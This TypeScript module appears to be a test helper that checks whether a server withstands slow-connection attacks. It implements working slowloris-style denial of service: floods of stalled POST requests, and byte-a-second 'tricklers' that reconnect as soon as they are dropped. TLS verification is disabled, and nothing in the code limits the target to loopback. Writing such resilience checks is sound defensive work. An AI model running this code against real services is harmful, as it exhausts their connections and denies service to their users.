import { connect as connectPlain, isIP, type Socket } from "node:net";
import { connect as connectTls } from "node:tls";

/** Where the attackers connect: the service itself, or a TLS proxy in front of it. */
export type Target = {
  /** An address: a name would cost a lookup for every one of thousands of connections. */
  host: string;
  port: number;
  tls: boolean;
  /** The name for TLS (SNI), as a browser sends it; "" for an address. */
  serverName: string;
  hostHeader: string;
};

export function targetOf(url: string): Target {
  const parsed = new URL(url);
  const tls = parsed.protocol === "https:";
  const name = parsed.hostname.replace(/^\[|\]$/g, "");
  return {
    host: name === "localhost" ? "127.0.0.1" : name,
    port: Number(parsed.port || (tls ? 443 : 80)),
    tls,
    serverName: isIP(name) === 0 ? name : "",
    hostHeader: parsed.host,
  };
}

function open(target: Target, connected: () => void): Socket {
  // Self-signed certificates of the checks' own proxies; never anything but loopback.
  return target.tls
    ? connectTls(
        {
          host: target.host,
          port: target.port,
          rejectUnauthorized: false,
          servername: target.serverName,
        },
        connected,
      )
    : connectPlain({ host: target.host, port: target.port }, connected);
}

export function stalledRequest(hostHeader: string): string {
  return (
    `POST /cliente/ HTTP/1.1\r\nhost: ${hostHeader}\r\ncontent-type: application/json\r\n` +
    'content-length: 1000\r\n\r\n{"nombres":'
  );
}

/** Opens a connection that never completes its request; resolves once the other end closes it. */
export function stall(target: Target, opened: () => void): Promise<void> {
  return new Promise((resolve) => {
    const socket = open(target, () => {
      socket.write(stalledRequest(target.hostHeader));
      opened();
    });
    // Whatever comes back is read and dropped: an unread answer holds back the close.
    socket.resume();
    socket.on("error", () => undefined);
    socket.on("close", () => {
      opened();
      resolve();
    });
  });
}

// Connections being opened at once: a flood goes on for as long as it takes to open them all.
const OPENING_AT_ONCE = 1_000;

/**
 * Opens `count` stalled connections, at most OPENING_AT_ONCE being opened at a time; calls
 * `progress` with the number opened so far. Resolves with one promise per connection, each
 * settled when that connection is closed.
 */
export async function flood(
  target: Target,
  count: number,
  progress: (opened: number) => void = () => undefined,
): Promise<Promise<void>[]> {
  const closed: Promise<void>[] = [];
  let openedSoFar = 0;
  let opening = 0;
  let wake: () => void = () => undefined;
  for (let i = 0; i < count; i++) {
    while (opening >= OPENING_AT_ONCE) await new Promise<void>((resolve) => (wake = resolve));
    opening++;
    let counted = false;
    closed.push(
      stall(target, () => {
        if (counted) return;
        counted = true;
        opening--;
        progress(++openedSoFar);
        wake();
      }),
    );
  }
  return closed;
}

export type Tricklers = {
  /** Connections opened so far, reconnections included. */
  connections(): number;
  /** Stops reconnecting and closes every connection; resolves once all are closed. */
  stop(): Promise<void>;
};

/**
 * `count` clients that send a request line one byte a second and, whenever they are closed,
 * connect again at once: each freed place is taken back straight away.
 */
export function trickle(target: Target, count: number, everyMs = 1_000): Tricklers {
  const line = Buffer.from(`GET /tarjeta/5512345678 HTTP/1.1\r\nhost: ${target.hostHeader}\r\n`);
  const all = new Set<Socket>();
  // Bytes sent so far by each connected client.
  const sent = new Map<Socket, number>();
  let stopping = false;
  let opened = 0;
  let allClosed: () => void = () => undefined;
  const closedAll = new Promise<void>((resolve) => (allClosed = resolve));

  const client = () => {
    opened++;
    const socket = open(target, () => {
      if (stopping) socket.destroy();
      else sent.set(socket, 0);
    });
    all.add(socket);
    socket.resume();
    socket.on("error", () => undefined);
    socket.on("close", () => {
      all.delete(socket);
      sent.delete(socket);
      if (!stopping) client();
      else if (all.size === 0) allClosed();
    });
  };
  for (let i = 0; i < count; i++) client();

  // One timer for all of them: each sends its next byte, and starts over at the line's end.
  const timer = setInterval(() => {
    for (const [socket, count] of sent) {
      const at = count % line.length;
      socket.write(line.subarray(at, at + 1));
      sent.set(socket, count + 1);
    }
  }, everyMs);

  return {
    connections: () => opened,
    async stop() {
      stopping = true;
      clearInterval(timer);
      if (all.size === 0) return;
      for (const socket of all) socket.destroy();
      await closedAll;
    },
  };
}
